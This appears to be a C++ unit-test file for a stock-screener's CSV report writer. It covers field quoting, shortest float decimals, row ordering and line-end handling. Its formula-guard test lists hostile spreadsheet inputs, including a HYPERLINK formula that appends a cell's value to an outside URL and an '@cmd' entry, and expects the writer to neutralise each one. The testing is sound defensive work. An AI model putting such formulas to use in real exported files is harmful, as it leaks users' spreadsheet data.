// The CSV file's text: the quoting of RFC 4180 on hostile fields, the shortest decimals of the
// changes, and the rows of every stock with its status, ranked ones first.
#include "report/csv_file.h"

#include <gtest/gtest.h>

#include <cmath>
#include <cstdint>
#include <cstdlib>
#include <cstring>
#include <random>
#include <string>

namespace stockscreen {
namespace {

TEST(CsvFile, QuotesFieldsWithSeparatorsQuotesLineEndsOrOuterBlanks) {
  const struct {
    std::string field, written;
  } cases[] = {
      {"", ""},
      {"Philips", "Philips"},
      {"Royal Dutch", "Royal Dutch"},
      {"A,B", "\"A,B\""},
      {"Say \"cheese\"", "\"Say \"\"cheese\"\"\""},
      {"\"", "\"\"\"\""},
      {"line\nbreak", "\"line\nbreak\""},
      {"carriage\rreturn", "\"carriage\rreturn\""},
      {" lead", "\" lead\""},
      {"trail ", "\"trail \""},
      {"\ttab", "'\ttab"},
      {"tab\t", "\"tab\t\""},
      {"in\tside", "in\tside"},
      {"=SUM(A1)", "'=SUM(A1)"},
      {"caf\xe9 \x80\xff", "caf\xe9 \x80\xff"},
      {"'single'", "'single'"},
  };
  for (const auto& c : cases) {
    std::string out = "x";
    appendCsvField(out, c.field);
    EXPECT_EQ(out, "x" + c.written) << c.field;
  }
}

// A text a spreadsheet would run as a formula gets a leading "'", a plain number does not; the
// line end the reading left at a text's end is dropped, any other CR or LF quoted.
TEST(CsvFile, GuardsFormulasAndDropsTheLineEndOfTexts) {
  const struct {
    std::string field, written;
  } cases[] = {
      {"=HYPERLINK(\"http://x/?\"&B31)", "\"'=HYPERLINK(\"\"http://x/?\"\"&B31)\""},
      {"=1+2", "'=1+2"},
      {"+SUM(A1)", "'+SUM(A1)"},
      {"-2+3", "'-2+3"},
      {"@cmd", "'@cmd"},
      {"\tTAB", "'\tTAB"},
      {"\rCR", "\"'\rCR\""},
      {"-", "'-"},
      {"+", "'+"},
      {"-.", "'-."},
      {"-1e", "'-1e"},
      {"-5.00", "-5.00"},
      {"+5", "+5"},
      {"-.5", "-.5"},
      {"-5.", "-5."},
      {"-1.5e+3", "-1.5e+3"},
      {"-2E7", "-2E7"},
      {"+1234567890.0987654321E-9", "+1234567890.0987654321E-9"},  // every digit in each part
      {"=", "'="},
      {"a=b", "a=b"},
      {"61.73\n", "61.73"},
      {"61.73\r\n", "61.73"},
      {"\n", ""},
      {"\r\n", ""},
      {"=X\r\n", "'=X"},
      {"in\nside\n", "\"in\nside\""},
      {" lead\n", "\" lead\""},
  };
  for (const auto& c : cases) {
    std::string out = "x";
    appendCsvField(out, c.field);
    EXPECT_EQ(out, "x" + c.written) << c.field;
  }
}

TEST(CsvFile, WritesTheShortestDecimalThatReadsBackAsTheSameFloat) {
  const struct {
    float value;
    const char* text;
  } cases[] = {
      {25.0f, "25"},
      {-40.31485f, "-40.31485"},
      {0.1f, "0.1"},
      {-0.0f, "-0"},
      {1e-7f, "1e-07"},
      {3.4028235e38f, "3.4028235e+38"},
      {16777215.0f, "16777215"},
  };
  for (const auto& c : cases) EXPECT_EQ(shortestDecimal(c.value), c.text);
  std::mt19937 random(24);
  for (int i = 0; i < 20000; ++i) {
    std::uint32_t bits = random();
    float value;
    std::memcpy(&value, &bits, sizeof value);
    if (!std::isfinite(value)) continue;
    std::string text = shortestDecimal(value);
    EXPECT_EQ(std::strtof(text.c_str(), nullptr), value) << text;
  }
}

// A 0 for rankClass or group leaves its column empty. The change and the mark keep StockRow's
// defaults, written as 0 and N, until a test sets them.
StockRow stock(const std::string& code, const std::string& name, char rankClass, char group,
               const std::string& reference, const std::string& target,
               StockStatus status = StockStatus::ranked) {
  StockRow row;
  row.code = code;
  row.name = name;
  row.rankClass = rankClass;
  row.groupLetter = group;
  row.referencePrice = reference;
  row.targetPrice = target;
  row.status = status;
  return row;
}

TEST(CsvFile, ListsTheRankedStocksInRankedOrderThenTheOthersWithTheirReason) {
  StockTable table;
  table.stocks = {
      stock("NOREF", "No reference", 'A', 'T', "Not found!", "12.00",
            StockStatus::noReferenceQuote),
      stock("ASML", "ASML, Holding", 'A', 'T', "100.00", "150.00"),
      stock("NOTGT", "No target", 'B', 0, "31.50", "Not found!", StockStatus::noTargetQuote),
      stock("PHIA", "\"Philips\"", 'A', 'T', "20.00", "22", StockStatus::notReported),
      stock("ZERO", "Zero", 0, 't', "0.00", "5.00", StockStatus::cannotBeRanked),
      stock("LONE", " Lone", 0, 0, "10.00", "9.50"),
      stock("NONE", "No quotes", 'A', 0, "Not found!", "Not found!", StockStatus::noQuotes),
  };
  table.stocks[1].performance = 50;
  table.stocks[3].performance = 10;
  table.stocks[3].mark = 'J';
  table.stocks[5].performance = -5;
  GroupTable groups{};
  groups['T' - 'A'] = ChangeAverage{2, 60, 30};
  EXPECT_EQ(csvText(table, {3, 1, 5}, groups, 19980325, 19970317),
            "target_date,reference_trading_day,rank,code,name,class,group,reference_price,target_"
            "price,change_percent,"
            "group_average_percent,mark,status\r\n"
            "19980325,19970317,1,PHIA,\"\"\"Philips\"\"\",A,T,20.00,22,10,30,J,not reported\r\n"
            "19980325,19970317,2,ASML,\"ASML, Holding\",A,T,100.00,150.00,50,30,N,ranked\r\n"
            "19980325,19970317,3,LONE,\" Lone\",,,10.00,9.50,-5,,N,ranked\r\n"
            "19980325,19970317,,NOREF,No reference,A,T,,12.00,,30,N,no reference quote\r\n"
            "19980325,19970317,,NOTGT,No target,B,,31.50,,,,N,no target quote\r\n"
            "19980325,19970317,,ZERO,Zero,,t,0.00,5.00,,,N,cannot be ranked\r\n"
            "19980325,19970317,,NONE,No quotes,A,,,,,,N,no reference quote\r\n");
}

// Whether a stock has a price is whether a quote gave it one: a quote's text "Not found!" is
// written as read; the price texts and the list's fields lose the line end the reading left.
TEST(CsvFile, WritesThePriceTextsAsReadWithoutTheirLineEnds) {
  StockTable table;
  // The status decides whether a price column is blank: neither status here means a missing quote,
  // so "Not found!" stays. The class '\n' is dropped as a line end.
  table.stocks = {
      stock("NF", "Text read", 'A', 'B', "1.00\r\n", "Not found!", StockStatus::notReported),
      stock("SHORT", "Short line", '\n', 0, "Not found!", "2.00\n", StockStatus::cannotBeRanked)};
  std::string text = csvText(table, {0}, GroupTable{}, 20261218, 20251208);
  EXPECT_EQ(text.substr(text.find("\r\n") + 2),
            "20261218,20251208,1,NF,Text read,A,B,1.00,Not found!,0,,N,not reported\r\n"
            "20261218,20251208,,SHORT,Short line,,,Not found!,2.00,,,N,cannot be ranked\r\n");
}

TEST(CsvFile, EndsEveryTextAtItsFirstZeroByteAsTheReportDoes) {
  StockTable table;
  // The explicit lengths carry the zero byte and what follows it into the strings; a plain literal
  // would stop at the zero.
  table.stocks = {stock(std::string("AB\0CD", 5), std::string("Na\0me", 5), 'A', 'B', "1.00",
                        std::string("2.00\0x", 6))};
  std::string text = csvText(table, {0}, GroupTable{}, 20261218, 20251208);
  EXPECT_EQ(text.substr(text.find("\r\n") + 2),
            "20261218,20251208,1,AB,Na,A,B,1.00,2.00,0,,N,ranked\r\n");
}

}  // namespace
}  // namespace stockscreen
